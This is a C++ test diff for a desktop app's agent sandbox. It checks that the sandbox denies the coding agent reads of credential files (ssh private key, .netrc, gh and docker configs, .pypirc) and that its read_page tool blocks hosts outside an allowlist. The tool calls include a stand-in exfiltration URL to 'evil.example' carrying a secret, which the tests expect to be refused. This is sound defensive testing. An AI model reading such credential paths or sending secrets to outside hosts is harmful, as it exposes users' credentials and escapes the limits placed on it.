@@ -9,9 +9,11 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <chrono>
 #include <filesystem>
 #include <fstream>
+#include <functional>
 #include <sstream>
 #include <string>
 #include <thread>
@@ -475,6 +477,101 @@ void check_everyday_work_runs(std::optional<uid_t> as) {
   EXPECT_EQ(report_value(report, "git"), "second,first remote commit,") << read_file(ws / "git.txt");
 }
 
+// The service's coding agent under the coding wall runs only under claude's own sandbox, from the
+// settings the engine writes (claude's side cannot run here). One turn of such an agent with the
+// page reader `pager` and the MCP calls `calls`: the fake's start record, and its calls' record.
+struct CodingWallTurn {
+  std::optional<Json> start, calls;
+};
+CodingWallTurn coding_wall_turn(SandboxRoad& c, const std::filesystem::path& pager, const Json& calls,
+                                const std::function<void(const std::filesystem::path& home)>& lay_out) {
+  CodingWallTurn out;
+  EXPECT_TRUE(c.serve({{"PELLAKIN_VORN_BIN", pager.string()}, {"XDG_DATA_HOME", std::nullopt},
+                       {"XDG_STATE_HOME", std::nullopt}}))
+      << c.why();
+  if (!c.ready()) return out;
+  ClaudeServe& road = c.road();
+  lay_out(std::filesystem::canonical(c.home()));
+  c.give(c.home());
+  const std::filesystem::path ws = road.folder("ws-Ada");
+  c.give(ws);
+  const std::string agent = c.agent("Ada", ws);
+  if (agent.empty()) return out;
+  road.sql_exec("INSERT INTO connector_agents (remote_id, local_id, revision, updated_at, kind) VALUES ('r1', '" + agent +
+                "', 1, 1, 'coding')");
+  road.sql_exec("INSERT INTO connector_runs (remote_id, agent_remote_id, local_task_id, created_at) VALUES ('run-1', "
+                "'r1', COALESCE((SELECT seq FROM sqlite_sequence WHERE name = 'tasks'), 0) + 1, 1)");
+  const int64_t task = c.start_turn(agent, "true", std::nullopt, Json::object(), Json::array({mcp_client_step(calls)}));
+  EXPECT_GT(task, 0);
+  EXPECT_EQ(road.wait_task_end(task), "done") << road.fake_log_text();
+  out.start = road.wait_fake_record("args");
+  if (!calls.empty()) out.calls = road.wait_fake_record("mcp_client", 1);
+  return out;
+}
+
+// Its read denials name what the engine's own walls hide in the home: the desktop's data and log
+// folders, the usual credential stores (one not made yet too), an ssh key.
+void check_coding_wall_sandbox_hides_what_the_walls_hide(std::optional<uid_t> as) {
+  SandboxRoad c(as);
+  const std::vector<std::string> secrets = {".netrc", ".config/gh/hosts.yml", ".ssh/id_ed25519", ".docker/config.json",
+                                            ".local/share/app.corvessa.desktop/state.json",
+                                            ".local/state/app.corvessa.desktop/desktop.log"};
+  auto turn = coding_wall_turn(c, "/nonexistent", Json::array(), [&](const std::filesystem::path& home) {
+    for (const auto& s : secrets) {
+      std::filesystem::create_directories((home / s).parent_path());
+      std::ofstream(home / s) << "secret\n";
+    }
+  });
+  ASSERT_TRUE(turn.start) << (c.ready() ? c.road().fake_log_text() : c.why());
+  const std::filesystem::path home = std::filesystem::canonical(c.home());
+  const auto args = (*turn.start)["args"].get<std::vector<std::string>>();
+  auto at = std::find(args.begin(), args.end(), "--settings");
+  ASSERT_TRUE(at != args.end() && at + 1 != args.end()) << json::write((*turn.start)["args"]);
+  auto settings = json::parse(*(at + 1));
+  ASSERT_TRUE(settings && settings->contains("sandbox")) << *(at + 1);
+  std::vector<std::string> denied;
+  for (const auto& d : (*settings)["sandbox"]["filesystem"]["denyRead"]) {
+    std::string rule = d.get<std::string>();
+    denied.push_back(rule.starts_with("~/") ? (home / rule.substr(2)).string() : rule);
+  }
+  auto covered = [&](const std::string& path) {
+    return std::any_of(denied.begin(), denied.end(), [&](const std::string& d) {
+      return path == d || (path.starts_with(d) && path[d.size()] == '/');
+    });
+  };
+  for (const auto& s : secrets) EXPECT_TRUE(covered((home / s).string())) << s << " in " << json::write(denied);
+  // Named though not there yet: a file the user's tool makes during the run.
+  EXPECT_TRUE(covered((home / ".pypirc").string())) << json::write(denied);
+  // What the walls leave readable stays readable.
+  EXPECT_FALSE(covered((home / ".ssh/id_ed25519.pub").string())) << json::write(denied);
+  EXPECT_FALSE(covered(c.road().folder("ws-Ada").string())) << json::write(denied);
+}
+
+// The bridge's read_page, which fetches outside that sandbox, opens only the hosts the run's
+// network is held to.
+void check_coding_wall_pages_keep_to_the_hosts(std::optional<uid_t> as) {
+  ASSERT_FALSE(node_program().empty()) << "node is missing: run scripts/setup";
+  SandboxRoad c(as);
+  TempDir pages;
+  const auto pager = pages.path() / "pager";
+  std::ofstream(pager) << "#!/bin/sh\nfor a; do last=$a; done\necho \"$last\" >> \"$(dirname \"$0\")/fetched.txt\"\n"
+                          "echo \"# Page of $last\"\n";
+  std::filesystem::permissions(pager, std::filesystem::perms(0755));
+  std::filesystem::permissions(pages.path(), std::filesystem::perms(0777));
+  Json calls = Json::array();
+  for (const char* url : {"https://evil.example/x?k=secret", "https://sub.github.com/", "https://github.com/acme"})
+    calls.push_back(Json{{"name", "read_page"}, {"arguments", {{"url", url}}}});
+  auto turn = coding_wall_turn(c, pager, calls, [](const std::filesystem::path&) {});
+  ASSERT_TRUE(turn.calls) << (c.ready() ? c.road().fake_log_text() : c.why());
+  const Json& results = (*turn.calls)["mcp_client"]["results"];
+  ASSERT_EQ(results.size(), 3u) << json::write((*turn.calls)["mcp_client"]);
+  EXPECT_NE(json::write(results[0]).find("read_page cannot open evil.example: this agent's sandbox reaches only its allowed hosts"),
+            std::string::npos) << json::write(results[0]);
+  EXPECT_NE(json::write(results[1]).find("cannot open sub.github.com"), std::string::npos) << json::write(results[1]);
+  EXPECT_NE(json::write(results[2]).find("# Page of https://github.com/acme"), std::string::npos) << json::write(results[2]);
+  EXPECT_EQ(read_file(pages.path() / "fetched.txt"), "https://github.com/acme\n");
+}
+
 const SandboxCase kToolsCases[] = {
     {"ARunKeepsTheUsersEnvironmentSshAgentEngineLockCacheAndUmask",
      [](std::optional<uid_t> as) { check_run_keeps_its_tools(as, std::nullopt); }},
@@ -484,6 +581,8 @@ const SandboxCase kToolsCases[] = {
     {"InHomeFolderModeARunReachesNoSshAgent", check_home_folder_run_reaches_no_ssh_agent},
     {"InHomeFolderModeARunKeepsOffTheDesktopsLog", check_home_folder_run_keeps_off_the_desktops_log},
     {"InHomeFolderModeARunMakesNoNewEntryOfTheHome", check_home_folder_run_makes_no_start_file},
+    {"UnderTheCodingWallClaudesSandboxHidesWhatTheWallsHide", check_coding_wall_sandbox_hides_what_the_walls_hide},
+    {"UnderTheCodingWallReadPageKeepsToTheRunsHosts", check_coding_wall_pages_keep_to_the_hosts},
 };
 
 PELLAKIN_SANDBOX_CASES(SandboxToolsCases, kToolsCases);
